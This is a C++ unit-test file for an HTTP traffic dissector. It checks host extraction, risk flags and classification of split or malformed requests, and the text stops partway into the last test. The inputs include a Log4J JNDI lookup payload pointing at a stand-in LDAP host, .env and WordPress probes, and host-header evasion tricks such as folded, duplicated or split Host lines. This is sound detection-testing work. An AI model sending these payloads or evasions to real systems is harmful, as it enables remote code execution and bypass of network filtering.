#include "oxlo_private.h"
#include "oxlo_dissector_slots.h"
#include "oxlo_risk_ids.h"
#include "oxlo_protocol_ids.h"
#include "protocols/http_private.h"
#include "oxlo_risks.h"
#include "dissector_kit.h"
#include "oxlo_hosts.h"

#include <gtest/gtest.h>

#include <cstdlib>
#include <cstring>
#include <unistd.h>
#include <set>
#include <string>
#include <vector>

namespace {

/* The HTTP dissector's state of a flow (an empty one when it has none). */
const http_state *http_of(const oxlo_flow_state *f)
{
    static const http_state empty = {};
    const void *h = oxlo_flow_slot_state(f, OXLO_DISSECTOR_http);
    return h ? static_cast<const http_state *>(h) : &empty;
}

constexpr uint16_t P_HTTP = OXLO_PROTOCOL_HTTP, P_HTTP_CONNECT = OXLO_PROTOCOL_HTTP_CONNECT,
                   P_HTTP_PROXY = OXLO_PROTOCOL_HTTP_PROXY;

using Conversation = kit::conversation;

struct Http : ::testing::Test {
    oxlo_module *m = nullptr;
    void SetUp() override
    {
        m = oxlo_module_new(nullptr);
        ASSERT_NE(m, nullptr);
        ASSERT_EQ(oxlo_finalize_initialization(m), 0);
    }
    void TearDown() override { oxlo_module_free(m); }
};

const char *UA = "User-Agent: curl/7.88.1\r\n";

} // namespace

TEST_F(Http, get_with_host_classifies_at_the_first_packet)
{
    Conversation c(m, 80);
    c.handshake();
    c.client(std::string("GET /index.html HTTP/1.1\r\nHost: www.vesk.test\r\n") + UA + "Accept: */*\r\n\r\n");
    EXPECT_EQ(oxlo_flow_app_protocol(c.f), P_HTTP);
    EXPECT_EQ(oxlo_flow_confidence(c.f), OXLO_CONFIDENCE_DPI);
    EXPECT_STREQ(oxlo_flow_host_name(c.f), "www.vesk.test");
    EXPECT_STREQ(oxlo_flow_http_url(c.f), "www.vesk.test/index.html");
    EXPECT_EQ(oxlo_flow_http_method(c.f), 2u);
    EXPECT_EQ(http_of(c.f)->http11, 1);
    EXPECT_STREQ(oxlo_flow_user_agent(c.f), "curl/7.88.1");
    c.server("HTTP/1.0 200 OK\r\nServer: SimpleHTTP/0.6 Python/3.11.2\r\nContent-type: text/html\r\n\r\n");
    EXPECT_EQ(http_of(c.f)->response_code, 200);
    EXPECT_STREQ(http_of(c.f)->response_content_type, "text/html");
    EXPECT_EQ(c.f->extra_dissection, nullptr);
    EXPECT_EQ(oxlo_flow_risk_bits(c.f), 0u) << c.messages();
}

TEST_F(Http, request_and_response_cases)
{
    struct Case {
        const char *name;
        std::string request, response;
        uint16_t app;
        std::set<int> risks;
        const char *message; /* contained in the flow's messages */
    } cases[] = {
        {"connect", "CONNECT example.org:443 HTTP/1.1\r\nHost: example.org:443\r\n" + std::string(UA) + "\r\n", "",
         P_HTTP_CONNECT, {}, nullptr},
        {"proxy", "GET http://example.org/ HTTP/1.1\r\nHost: example.org\r\n" + std::string(UA) + "\r\n", "",
         P_HTTP_PROXY, {}, nullptr},
        {"missing agent", "GET / HTTP/1.1\r\nHost: example.org\r\n\r\n", "", P_HTTP, {OXLO_HTTP_SUSPICIOUS_USER_AGENT},
         "Empty or missing User-Agent"},
        {"not found", "GET /x HTTP/1.1\r\nHost: example.org\r\n" + std::string(UA) + "\r\n",
         "HTTP/1.1 404 Not Found\r\n\r\n", P_HTTP, {OXLO_ERROR_CODE_DETECTED}, "HTTP Error Code 404"},
        {"old apache", "GET / HTTP/1.1\r\nHost: example.org\r\n" + std::string(UA) + "\r\n",
         "HTTP/1.1 200 OK\r\nServer: Apache/2.2.15 (CentOS)\r\n\r\n", P_HTTP, {OXLO_HTTP_OBSOLETE_SERVER},
         "Obsolete Apache server Apache/2.2.15 (CentOS)"},
        {"current nginx", "GET / HTTP/1.1\r\nHost: example.org\r\n" + std::string(UA) + "\r\n",
         "HTTP/1.1 200 OK\r\nServer: nginx/1.22.1\r\n\r\n", P_HTTP, {}, nullptr},
        {"numeric host", "GET / HTTP/1.1\r\nHost: 10.0.0.1\r\n" + std::string(UA) + "\r\n", "", P_HTTP,
         {OXLO_NUMERIC_IP_HOST}, "Found host 10.0.0.1"},
        {"other address in host", "GET / HTTP/1.1\r\nHost: 10.9.9.9:80\r\n" + std::string(UA) + "\r\n", "", P_HTTP,
         {OXLO_NUMERIC_IP_HOST, OXLO_HTTP_SUSPICIOUS_HEADER}, "Expected 10.0.0.1, found 10.9.9.9"},
        {"basic credentials", "GET / HTTP/1.1\r\nHost: a.org\r\n" + std::string(UA) + "Authorization: Basic dXNlcjpzZWNyZXQ=\r\n\r\n",
         "", P_HTTP, {OXLO_CLEAR_TEXT_CREDENTIALS}, "Found credentials in HTTP Auth Line"},
        {"crawler", "GET / HTTP/1.1\r\nHost: a.org\r\nUser-Agent: Mozilla/5.0 (compatible; Googlebot/2.1; +http://www.google.com/bot.html)\r\n\r\n",
         "", P_HTTP, {OXLO_HTTP_CRAWLER_BOT}, nullptr},
        {"log4j agent", "GET / HTTP/1.1\r\nHost: a.org\r\nUser-Agent: ${jndi:ldap://x.example/a}\r\n\r\n", "", P_HTTP,
         {OXLO_HTTP_SUSPICIOUS_USER_AGENT}, "Suspicious Log4J"},
        {"dot path", "GET /.env HTTP/1.1\r\nHost: a.org\r\n" + std::string(UA) + "\r\n", "", P_HTTP,
         {OXLO_POSSIBLE_EXPLOIT}, "URL starting with dot [a.org/.env]"},
        {"wordpress probe", "POST /wp-admin/x.php HTTP/1.1\r\nHost: a.org\r\n" + std::string(UA) + "\r\n",
         "HTTP/1.1 403 Forbidden\r\n\r\n", P_HTTP, {OXLO_POSSIBLE_EXPLOIT, OXLO_ERROR_CODE_DETECTED},
         "Possible Wordpress Exploit [/wp-admin/x.php]"},
        {"windows program", "GET /setup HTTP/1.1\r\nHost: a.org\r\n" + std::string(UA) + "\r\n",
         "HTTP/1.1 200 OK\r\nContent-Type: application/x-msdownload\r\n\r\nMZ\x90\x00", P_HTTP,
         {OXLO_BINARY_APPLICATION_TRANSFER}, "Found mime exe application/x-msdownload"},
    };
    for (const Case &k : cases) {
        Conversation c(m, 80);
        c.handshake();
        c.client(k.request);
        if (!k.response.empty())
            c.server(k.response);
        EXPECT_EQ(oxlo_flow_app_protocol(c.f), k.app) << k.name;
        std::set<int> got;
        for (int r = 1; r < OXLO_MAX_RISK; r++)
            if (oxlo_flow_risk_is_set(c.f, r))
                got.insert(r);
        EXPECT_EQ(got, k.risks) << k.name << ": " << c.messages();
        if (k.message) {
            EXPECT_NE(c.messages().find(k.message), std::string::npos) << k.name << ": " << c.messages();
        }
    }
}

// What a response hands over: a program's type or body is marked " (attempt)"
// when the status is not 2xx, and not raised at all for the update services;
// a binary type is marked likewise but raised for every host; the file name
// of an attachment is reported as the server gives it, whatever the status
// and the host.
TEST_F(Http, binary_transfer_attempts_and_the_update_hosts)
{
    struct Case {
        const char *name, *host, *response;
        int risk;              /* 0: neither binary-transfer risk */
        const char *message;   /* the risk's whole message */
    } cases[] = {
        {"program, 200", "dl.vesk.test", "HTTP/1.1 200 OK\r\nContent-Type: application/x-msdownload\r\n\r\n",
         OXLO_BINARY_APPLICATION_TRANSFER, "Found mime exe application/x-msdownload"},
        {"program, 404", "dl.vesk.test", "HTTP/1.1 404 Not Found\r\nContent-Type: application/x-msdownload\r\n\r\n",
         OXLO_BINARY_APPLICATION_TRANSFER, "Found mime exe application/x-msdownload (attempt)"},
        {"program from an update host", "download.windowsupdate.com",
         "HTTP/1.1 200 OK\r\nContent-Type: application/x-msdownload\r\n\r\n", 0, nullptr},
        {"near miss: a look-alike of the update host", "notwindowsupdate.com",
         "HTTP/1.1 200 OK\r\nContent-Type: application/x-msdownload\r\n\r\n", OXLO_BINARY_APPLICATION_TRANSFER,
         "Found mime exe application/x-msdownload"},
        {"program body, 302", "dl.vesk.test", "HTTP/1.1 302 Found\r\nContent-Type: text/plain\r\n\r\nMZ\x90\x00rest",
         OXLO_BINARY_APPLICATION_TRANSFER, "Found DOS/Windows Exe (attempt)"},
        {"binary, 404", "dl.vesk.test", "HTTP/1.1 404 Not Found\r\nContent-Type: application/octet-stream\r\n\r\n",
         OXLO_BINARY_DATA_TRANSFER, "Found binary mime application/octet-stream (attempt)"},
        {"binary from an update host", "download.windowsupdate.com",
         "HTTP/1.1 200 OK\r\nContent-Type: application/octet-stream\r\n\r\n", OXLO_BINARY_DATA_TRANSFER,
         "Found binary mime application/octet-stream"},
        {"program file name, 304", "dl.vesk.test",
         "HTTP/1.1 304 Not Modified\r\nContent-Type: text/plain\r\nContent-Disposition: attachment; filename=\"tool.exe\"\r\n\r\n",
         OXLO_BINARY_APPLICATION_TRANSFER, "Found file extn exe"},
        {"program file name from an update host", "download.windowsupdate.com",
         "HTTP/1.1 200 OK\r\nContent-Type: text/plain\r\nContent-Disposition: attachment; filename=tool.exe\r\n\r\n",
         OXLO_BINARY_APPLICATION_TRANSFER, "Found file extn exe"},
        {"other file name, 302", "dl.vesk.test",
         "HTTP/1.1 302 Found\r\nContent-Type: text/plain\r\nContent-Disposition: attachment; filename=report.pdf\r\n\r\n",
         OXLO_BINARY_DATA_TRANSFER, "File download report.pdf"},
    };
    for (const Case &k : cases) {
        Conversation c(m, 80);
        c.handshake();
        c.client(std::string("GET /get HTTP/1.1\r\nHost: ") + k.host + "\r\n" + UA + "\r\n");
        c.server(k.response);
        for (int r : {int(OXLO_BINARY_APPLICATION_TRANSFER), int(OXLO_BINARY_DATA_TRANSFER)})
            EXPECT_EQ(oxlo_flow_risk_is_set(c.f, r) != 0, r == k.risk) << k.name << ": " << c.messages();
        std::string got;
        for (uint8_t i = 0; c.f->texts && i < c.f->risk_message_count; i++)
            if (int(c.f->texts->risk_messages[i].risk) == k.risk)
                got = c.f->texts->risk_messages[i].text;
        EXPECT_EQ(got, k.message ? k.message : "") << k.name;
    }
}

// A request to a known host names the flow by the host, over what carried
// it: a CONNECT or a proxy request stays one (policies on them keep
// matching); a plain request runs over HTTP. The Origin names it alike.
TEST_F(Http, known_host_keeps_connect_and_proxy_underneath)
{
    const struct {
        const char *name;
        std::string request;
        uint16_t master;
    } cases[] = {
        {"connect", "CONNECT gmail.com:443 HTTP/1.1\r\nHost: gmail.com:443\r\n" + std::string(UA) + "\r\n", P_HTTP_CONNECT},
        {"proxy", "GET http://gmail.com/ HTTP/1.1\r\nHost: gmail.com\r\n" + std::string(UA) + "\r\n", P_HTTP_PROXY},
        {"proxy, named by the origin",
         "GET http://a.vesk.test/ HTTP/1.1\r\nHost: a.vesk.test\r\nOrigin: https://gmail.com\r\n" + std::string(UA) + "\r\n",
         P_HTTP_PROXY},
        {"plain request", "GET / HTTP/1.1\r\nHost: gmail.com\r\n" + std::string(UA) + "\r\n", P_HTTP},
    };
    for (const auto &k : cases) {
        Conversation c(m, 80);
        c.handshake();
        c.client(k.request);
        EXPECT_EQ(oxlo_flow_app_protocol(c.f), OXLO_PROTOCOL_GMAIL) << k.name;
        EXPECT_EQ(oxlo_flow_master_protocol(c.f), k.master) << k.name;
    }
}

// Services an HTTP request names by its host, path and agent, or by the
// page that sent it, each next to a request that only nearly matches.
TEST_F(Http, requests_that_name_a_service)
{
    struct Case {
        const char *name;
        std::string request;
        uint16_t app;
    } cases[] = {
        {"device cloud host", "GET /firmware HTTP/1.1\r\nHost: dl.meraki.com\r\n" + std::string(UA) + "\r\n",
         OXLO_PROTOCOL_MERAKICLOUD},
        {"near miss: a host that only ends like it",
         "GET /firmware HTTP/1.1\r\nHost: notmeraki.com\r\n" + std::string(UA) + "\r\n", P_HTTP},
        {"update delivery from a cache",
         "GET /filestreamingservice/files/6b0a5c7e-0d4c-4ad1-b8a4-6f3c2e1d9a10?P1=1 HTTP/1.1\r\nHost: 10.0.0.1\r\n"
         "User-Agent: Microsoft-Delivery-Optimization/10.0\r\n\r\n",
         OXLO_PROTOCOL_WINDOWSUPDATE},
        {"near miss: the update path with another agent",
         "GET /filestreamingservice/files/6b0a5c7e HTTP/1.1\r\nHost: 10.0.0.1\r\n" + std::string(UA) + "\r\n",
         P_HTTP},
        {"speed test page as referer",
         "GET /download?size=25000000 HTTP/1.1\r\nHost: speedtest.vesk.test:8080\r\n" + std::string(UA) +
             "Referer: https://www.speedtest.net/\r\n\r\n",
         OXLO_PROTOCOL_OOKLA},
        {"near miss: the speed test named in the referer's path",
         "GET /download HTTP/1.1\r\nHost: files.vesk.test\r\n" + std::string(UA) +
             "Referer: https://search.vesk.test/speedtest.net\r\n\r\n",
         P_HTTP},
    };
    for (const Case &k : cases) {
        Conversation c(m, 80);
        c.handshake();
        c.client(k.request);
        EXPECT_EQ(oxlo_flow_app_protocol(c.f), k.app) << k.name;
        if (k.app != P_HTTP) {
            EXPECT_EQ(oxlo_flow_master_protocol(c.f), P_HTTP) << k.name;
        }
    }
}

TEST_F(Http, rtsp_target_and_other_payloads_are_not_http)
{
    for (const char *p : {"GET rtsp://cam.example/stream HTTP/1.1\r\n\r\n", "SSH-2.0-OpenSSH_9.2\r\n", "HTTP/2"}) {
        Conversation c(m, 8554);
        c.handshake();
        c.client(p);
        EXPECT_NE(oxlo_flow_app_protocol(c.f), P_HTTP) << p;
    }
}

TEST_F(Http, non_standard_port_is_reported_at_the_end)
{
    Conversation c(m, 8081);
    c.handshake();
    c.client(std::string("GET / HTTP/1.1\r\nHost: a.org\r\n") + UA + "\r\n");
    c.server("HTTP/1.1 200 OK\r\n\r\n");
    EXPECT_EQ(oxlo_flow_app_protocol(c.f), P_HTTP);
    EXPECT_TRUE(oxlo_flow_risk_is_set(c.f, OXLO_KNOWN_PROTOCOL_ON_NON_STANDARD_PORT));
    EXPECT_NE(c.messages().find("Expected on port 80"), std::string::npos) << c.messages();
}

/* Lines cut short at the end of the payload: every read stays inside it
 * (run under the sanitizer build, which checks the exact-size copies). */
TEST_F(Http, truncated_fields_are_read_within_the_payload)
{
    // A response is read once its header block has ended; cut inside it,
    // it waits for the rest, and a status code cut short reads as none.
    const char *responses[] = {"HTTP/1.1 2", "HTTP/1.1 20", "HTTP/1.1 999 X\r\n\r\n", "HTTP/1.1 200 OK\r\nServer: Apache/",
                               "HTTP/1.1 200 OK\r\nContent-Type: text/html\r\n\r\nabc"};
    for (const char *r : responses) {
        Conversation c(m, 80);
        c.handshake();
        c.client(std::string("GET / HTTP/1.1\r\nHost: a.org\r\n") + UA + "\r\n");
        c.server(r);
        const bool whole = strstr(r, "\r\n\r\n") != nullptr;
        EXPECT_EQ(http_of(c.f)->response_code, whole && strncmp(r, "HTTP/1.1 200", 12) == 0 ? 200 : 0) << r;
        if (!whole)
            c.server("\r\n\r\n");
        EXPECT_LE(http_of(c.f)->response_code, 509) << r;
        EXPECT_EQ(http_of(c.f)->response_code, strncmp(r, "HTTP/1.1 200", 12) == 0 ? 200 : 0) << r;
    }
    const char *requests[] = {"GET / HTTP/1.1\r\nHost: a.org\r\nAuthorization: Digest username=\"bob",
                              "GET / HTTP/1.1\r\nHost: a.org\r\nAuthorization: Digest username=",
                              "GET / HTTP/1.1\r\nHost: a.org\r\nAuthorization: Basic",
                              "GET / HTTP/1.1\r\nHost: a.org\r\nUser-Agent: Mozilla/5.0 (Windows NT",
                              "GET / HTTP/1.1\r\nHost:", "GET      "};
    for (const char *q : requests) {
        Conversation c(m, 80);
        c.handshake();
        c.client(q);
    }
    // A request cut inside its header block is not read until the block
    // ends; the credential is then taken from the whole request.
    Conversation digest(m, 80);
    digest.handshake();
    digest.client("GET / HTTP/1.1\r\nHost: a.org\r\nAuthorization: Digest username=\"bob");
    EXPECT_EQ(digest.app(), 0);
    digest.client("\", realm=\"x\"\r\n\r\n");
    EXPECT_EQ(digest.app(), P_HTTP);
    ASSERT_NE(http_of(digest.f)->username, nullptr);
    EXPECT_STREQ(http_of(digest.f)->username, "bob");
}

namespace {

// Every host name the flow will be matched on, the exported one first.
std::string hosts_of(const oxlo_flow_state *f)
{
    std::string s;
    for (unsigned i = 0; const char *h = oxlo_flow_host_candidates(f, i); i++)
        s += std::string(i ? "," : "") + h;
    return s;
}

} // namespace

// A request split over segments is classified on the whole header block,
// never on "GET" alone or on a cut Host line, and the segments of one
// request do not use up the packet budget; a segment after a gap waits for
// the gap; a header block that never ends within bounds is decided on what
// is known.
TEST_F(Http, split_request_is_read_whole)
{
    const std::string request = "GET /x HTTP/1.1\r\nHost: Blocked.Example.\r\nUser-Agent: curl/8.0\r\n\r\n";
    struct Split {
        const char *name;
        std::vector<size_t> cuts; /* segment sizes; the rest goes last */
    } splits[] = {
        {"method alone", {3}},
        {"method and its blank", {4}},
        {"cut inside the Host line", {20}},
        {"1-byte segments", std::vector<size_t>(request.size() - 1, 1)},
        {"2-byte segments", std::vector<size_t>(request.size() / 2, 2)},
        {"4-byte segments", std::vector<size_t>(request.size() / 4, 4)},
    };
    for (const Split &k : splits) {
        Conversation c(m, 80);
        c.handshake();
        size_t at = 0;
        for (size_t n : k.cuts) {
            if (at + n >= request.size())
                break;
            c.client(request.substr(at, n));
            at += n;
            ASSERT_EQ(c.app(), 0) << k.name << ": classified after " << at << " bytes";
            ASSERT_FALSE(oxlo_flow_dissector_excluded(c.f, 0)) << k.name << " after " << at << " bytes";
        }
        c.client(request.substr(at));
        EXPECT_EQ(c.app(), P_HTTP) << k.name;
        EXPECT_STREQ(oxlo_flow_host_name(c.f), "blocked.example") << k.name;
        EXPECT_STREQ(oxlo_flow_http_url(c.f), "Blocked.Example./x") << k.name;
    }

    // The tricks of one segment, cut where it hides them best.
    struct Cut {
        const char *name;
        std::vector<std::string> parts;
        const char *hosts;
    } cuts[] = {
        {"folded Host cut before its fold", {"GET / HTTP/1.1\r\nHost:\r\n", " blocked.example\r\n\r\n"}, "blocked.example"},
        {"second Host in a later segment",
         {"GET / HTTP/1.1\r\nHost: allowed.example\r\n", "Host: blocked.example\r\n\r\n"},
         "blocked.example,allowed.example"},
        {"absolute URI, Host later", {"GET http://blocked.example/ HTTP/1.1\r\n", "Host: allowed.example\r\n\r\n"},
         "allowed.example,blocked.example"},
        {"LF-only, cut between the LFs", {"GET / HTTP/1.1\nHost: blocked.example\n", "\n"}, "blocked.example"},
    };
    for (const Cut &k : cuts) {
        Conversation c(m, 80);
        c.handshake();
        for (size_t i = 0; i < k.parts.size(); i++) {
            c.client(k.parts[i]);
            if (i + 1 < k.parts.size()) {
                ASSERT_EQ(c.app(), 0) << k.name;
            }
        }
        EXPECT_NE(c.app(), 0) << k.name;
        EXPECT_EQ(hosts_of(c.f), k.hosts) << k.name;
    }

    Conversation gap(m, 80);
    gap.handshake();
    gap.client("GET / HTTP/1.1\r\nHost: blo");
    gap.client_seq += 10; // a segment went missing: the next one does not join
    gap.client("ignored\r\n\r\n");
    EXPECT_EQ(gap.app(), 0);

    Conversation endless(m, 80);
    endless.handshake();
    endless.client("GET / HTTP/1.1\r\nHost: Blocked.Example.\r\n");
    const std::string filler = "Cookie: k=" + std::string(14000, 'v') + "\r\n";
    for (int i = 0; i < 6 && endless.app() == 0; i++)
        endless.client(filler);
    EXPECT_EQ(endless.app(), P_HTTP) << "the header block passed every bound: decided on what is known";
    EXPECT_STREQ(oxlo_flow_host_name(endless.f), "blocked.example") << "a Host read before the bound still counts";

    // Headers past the bound before any Host line: the flow says its
    // stream was not all read while it has no name (its callers decide it
    // there, before the Host line the server reads).
    Conversation late(m, 80);
    late.handshake();
    late.client("GET / HTTP/1.1\r\n");
    for (int i = 0; i < 3; i++)
        late.client("X-Pad: " + std::string(14000, 'a') + "\r\n");
    EXPECT_EQ(oxlo_flow_stream_incomplete(late.f), 1);
    const char *name = oxlo_flow_host_name(late.f);
    EXPECT_TRUE(!name || !*name) << name;
}

// The spellings a client can give the host of one request, whole in one
// segment: each must end in the name a rule is written with, and a request
// naming two hosts keeps both for the rules. Bad host syntax is a risk.
TEST_F(Http, every_spelling_of_the_host_reaches_the_rules)
{
    const std::string many_lines = [] {
        std::string s;
        for (int i = 0; i < 70; i++)
            s += "X-Line-" + std::to_string(i) + ": v\r\n";
        return s;
    }();
    struct Case {
        const char *name;
        std::string request;
        const char *host, *hosts; /* exported; all the rules see */
        bool invalid;             /* risk 39 "Invalid host" */
    } cases[] = {
        {"plain", "GET / HTTP/1.1\r\nHost: blocked.example\r\n\r\n", "blocked.example", "blocked.example", false},
        {"trailing dot", "GET / HTTP/1.1\r\nHost: blocked.example.\r\n\r\n", "blocked.example", "blocked.example", false},
        {"case and port", "GET / HTTP/1.1\r\nHost: BLOCKED.Example:80\r\n\r\n", "blocked.example", "blocked.example", false},
        {"tab after the colon", "GET / HTTP/1.1\r\nHost:\tblocked.example\t\r\n\r\n", "blocked.example", "blocked.example",
         false},
        {"obs-fold", "GET / HTTP/1.1\r\nHost:\r\n blocked.example\r\n\r\n", "blocked.example", "blocked.example", true},
        {"obs-fold with a tab", "GET / HTTP/1.1\r\nHost:\r\n\tblocked.example\r\nAccept: */*\r\n\r\n", "blocked.example",
         "blocked.example", true},
        {"LF-only line ends", "GET / HTTP/1.1\nHost: blocked.example\nAccept: */*\n\n", "blocked.example",
         "blocked.example", false},
        {"a bare LF among CR LF", "GET / HTTP/1.1\r\nAccept: */*\nHost: blocked.example\r\n\r\n", "blocked.example",
         "blocked.example", false},
        {"two Host headers, blocked second", "GET / HTTP/1.1\r\nHost: allowed.example\r\nHost: blocked.example\r\n\r\n",
         "blocked.example", "blocked.example,allowed.example", true},
        {"two Host headers, blocked first", "GET / HTTP/1.1\r\nHost: blocked.example\r\nHost: allowed.example\r\n\r\n",
         "allowed.example", "allowed.example,blocked.example", true},
        {"the same Host twice", "GET / HTTP/1.1\r\nHost: a.example\r\nhost: A.example.\r\n\r\n", "a.example", "a.example",
         true},
        {"absolute URI, no Host", "GET http://blocked.example/ HTTP/1.0\r\n\r\n", "blocked.example", "blocked.example",
         false},
        {"absolute URI, another Host", "GET http://Blocked.Example:8080/x?y HTTP/1.1\r\nHost: allowed.example\r\n\r\n",
         "allowed.example", "allowed.example,blocked.example", false},
        {"absolute URI with user information", "GET http://allowed.example@blocked.example/ HTTP/1.0\r\n\r\n",
         "blocked.example", "blocked.example", true},
        {"CONNECT to another host", "CONNECT blocked.example:443 HTTP/1.1\r\nHost: allowed.example:443\r\n\r\n",
         "allowed.example", "allowed.example,blocked.example", false},
        {"Host after 70 lines", "GET / HTTP/1.1\r\n" + many_lines + "Host: blocked.example\r\n\r\n", "blocked.example",
         "blocked.example", false},
        {"bracketed IPv6", "GET / HTTP/1.1\r\nHost: [fd00::1]:8080\r\n\r\n", "[fd00::1]", "[fd00::1]", false},
        // Near misses stay other names.
        {"longer name", "GET / HTTP/1.1\r\nHost: blocked.example.evil\r\n\r\n", "blocked.example.evil",
         "blocked.example.evil", false},
        {"empty label", "GET / HTTP/1.1\r\nHost: blocked..example\r\n\r\n", "blocked..example", "blocked..example", true},
        {"blank inside", "GET / HTTP/1.1\r\nHost: blocked .example\r\n\r\n", "blocked .example", "blocked .example", true},
        {"bad port", "GET / HTTP/1.1\r\nHost: blocked.example:99999\r\n\r\n", "blocked.example", "blocked.example", true},
    };
    for (const Case &k : cases) {
        Conversation c(m, 80);
        c.handshake();
        c.client(k.request + UA);
        EXPECT_NE(c.app(), 0) << k.name;
        EXPECT_STREQ(oxlo_flow_host_name(c.f), k.host) << k.name;
        EXPECT_EQ(hosts_of(c.f), k.hosts) << k.name;
        EXPECT_EQ(c.risk(OXLO_INVALID_CHARACTERS), k.invalid) << k.name << ": " << c.messages();
        EXPECT_EQ(c.risk(OXLO_POSSIBLE_EXPLOIT), k.invalid) << k.name << ": " << c.messages();
    }
    // A name longer than what is kept loses its front, never the labels a
    // rule on the parent domain reads.
    const std::string label(60, 'a'), name = label + "." + label + "." + label + "." + label + ".blocked.example";
    Conversation c(m, 80);
    c.handshake();
    c.client("GET / HTTP/1.1\r\nHost: " + name + "\r\n\r\n");
    const std::string host = oxlo_flow_host_name(c.f);
    EXPECT_EQ(host, name.substr(name.size() - host.size()));
    EXPECT_GT(host.size(), strlen("blocked.example"));
}

// Servers take any method token and answer it: a request with a method
// outside the table still names its hosts for the rules, however it is cut;
// lines that only look like one are no HTTP, even when they came in pieces.
TEST_F(Http, request_with_any_method_token_names_its_hosts)
{
    struct Case {
        const char *name;
        std::vector<std::string> parts;
        const char *hosts; /* nullptr: no HTTP */
    } cases[] = {
        {"extension method", {"FOO / HTTP/1.1\r\nHost: blocked.example\r\n\r\n"}, "blocked.example"},
        {"token characters", {"X-Y.Z~1 /a HTTP/1.0\r\nHost: blocked.example\r\n\r\n"}, "blocked.example"},
        {"near a known method", {"GETX / HTTP/1.1\r\nHost: blocked.example\r\n\r\n"}, "blocked.example"},
        {"absolute URI and another Host",
         {"PURGE http://blocked.example/ HTTP/1.1\r\nHost: allowed.example\r\n\r\n"},
         "allowed.example,blocked.example"},
        {"method alone first", {"FOO", " / HTTP/1.1\r\nHost: blocked.example\r\n\r\n"}, "blocked.example"},
        {"1-byte pieces of the line",
         {"F", "O", "O", " ", "/", " ", "H", "TTP/1.1\r", "\nHost: blocked.example\r\n", "\r\n"},
         "blocked.example"},
        {"SSH banner in pieces", {"SSH-2.0-", "OpenSSH_9.2 Debian\r\n"}, nullptr},
        {"no version", {"FOO /\r\nHost: blocked.example\r\n\r\n"}, nullptr},
        {"other version", {"FOO / RTSP/1.0\r\nHost: blocked.example\r\n\r\n"}, nullptr},
        {"separator in the token", {"FO(O / HTTP/1.1\r\nHost: blocked.example\r\n\r\n"}, nullptr},
        {"known method prefix, then other bytes", {"GE", "T-NOT-A-REQUEST\r\n"}, nullptr},
    };
    for (const Case &k : cases) {
        Conversation c(m, 80);
        c.handshake();
        for (size_t i = 0; i < k.parts.size(); i++) {
            c.client(k.parts[i]);
            if (i + 1 < k.parts.size()) {
                ASSERT_EQ(c.app(), 0) << k.name << ": classified after part " << i;
            }
        }
        if (k.hosts) {
            EXPECT_NE(c.app(), 0) << k.name; /* HTTP, or HTTP_Proxy for an absolute URI */
            EXPECT_EQ(hosts_of(c.f), k.hosts) << k.name;
            EXPECT_EQ(oxlo_flow_http_method(c.f), 0u) << k.name;
            EXPECT_FALSE(oxlo_flow_detection_pending(m, c.f)) << k.name;
        } else {
            EXPECT_NE(c.app(), P_HTTP) << k.name;
            EXPECT_EQ(hosts_of(c.f), "") << k.name;
        }
    }
}

// Empty lines before the request line are skipped, as a server does: the
// request after them names its host, however the segments cut them.
TEST_F(Http, empty_lines_before_the_request_line_are_skipped)
{
    const std::string req = "GET / HTTP/1.1\r\nHost: blocked.example\r\n\r\n";
    auto crlf = [](size_t n) {
        std::string s;
        for (size_t i = 0; i < n; i++)
            s += "\r\n";
        return s;
    };
    auto lfcr = [](size_t n) {
        std::string s;
        for (size_t i = 0; i < n; i++)
            s += "\n\r";
        return s;
    };
    const std::string cr1k(1024, '\r');
    /* The filler in segments of 1,400 bytes, then the request. */
    auto segments_of = [](const std::string &filler, const std::string &request) {
        std::vector<std::string> parts;
        for (size_t at = 0; at < filler.size(); at += 1400)
            parts.push_back(filler.substr(at, 1400));
        parts.push_back(request);
        return parts;
    };
    struct Case {
        const char *name;
        std::vector<std::string> parts;
        bool http;
    } cases[] = {
        {"one CRLF", {"\r\n" + req}, true},
        {"three CRLF", {"\r\n\r\n\r\n" + req}, true},
        {"one LF", {"\n" + req}, true},
        {"two LF", {"\n\n" + req}, true},
        {"a bare CR", {"\r" + req}, true},
        {"empty lines alone first", {"\r\n", "\r\n", req}, true},
        {"empty lines, then the method in pieces", {"\r\n\r", "\nGE", req.substr(2)}, true},
        {"empty lines, then no request", {"\r\n\r\n", "SSH-2.0-OpenSSH_9.2\r\n"}, false},
        /* Filler a looser matcher would read as another protocol's
         * message (CR LF walks as serialised fields): the flow waits for
         * the request all the same. */
        {"1 KiB of CRLF alone first", {crlf(512), req}, true},
        {"1 KiB of LF alone first", {std::string(1024, '\n'), req}, true},
        {"1 KiB of LF CR alone first", {lfcr(512), req}, true},
        {"1 KiB of CR, four times", {cr1k, cr1k, cr1k, cr1k, req}, true},
        {"1 KiB of CRLF, then the request line cut", {crlf(512) + req.substr(0, 8), req.substr(8)}, true},
        {"1 KiB of CRLF, then the Host line cut", {crlf(512) + req.substr(0, 22), req.substr(22)}, true},
        {"16 KiB of CRLF in full segments", segments_of(crlf(8192), req), true},
        {"1 KiB of CRLF with the request", {crlf(512) + req}, true},
    };
    for (const Case &k : cases) {
        Conversation c(m, 80);
        c.handshake();
        for (size_t i = 0; i < k.parts.size(); i++) {
            c.client(k.parts[i]);
            if (i + 1 < k.parts.size()) {
                ASSERT_EQ(c.app(), 0) << k.name << ": classified after part " << i;
                if (k.http) {
                    ASSERT_TRUE(oxlo_flow_detection_pending(m, c.f)) << k.name << ": part " << i;
                }
            }
        }
        if (k.http) {
            EXPECT_EQ(c.app(), P_HTTP) << k.name;
            EXPECT_EQ(hosts_of(c.f), "blocked.example") << k.name;
            EXPECT_FALSE(oxlo_flow_stream_incomplete(c.f)) << k.name;
        } else {
            EXPECT_NE(c.app(), P_HTTP) << k.name;
            EXPECT_EQ(hosts_of(c.f), "") << k.name;
        }
    }
}

// More empty lines than the reader skips: the request after them cannot be
// read as the server reads it, so the flow is one whose stream was not all
// read (its callers give it their strictest verdict), whatever the filler
// then reads as to the other dissectors.
TEST_F(Http, empty_lines_past_the_bound_leave_the_stream_unread)
{
    const std::string filler(1400, '\n');
    Conversation c(m, 80);
    c.handshake();
    for (int i = 0; i < 30 && !oxlo_flow_stream_incomplete(c.f); i++)
        c.client(filler);
    EXPECT_TRUE(oxlo_flow_stream_incomplete(c.f));
    EXPECT_NE(c.app(), P_HTTP);
    c.client("GET / HTTP/1.1\r\nHost: blocked.example\r\n\r\n");
    EXPECT_STREQ(oxlo_flow_host_name(c.f), "");
}

// The body of a form sent with bare LF line ends starts after its empty line.
TEST_F(Http, form_body_after_lf_only_headers)
{
    Conversation c(m, 80);
    c.handshake();
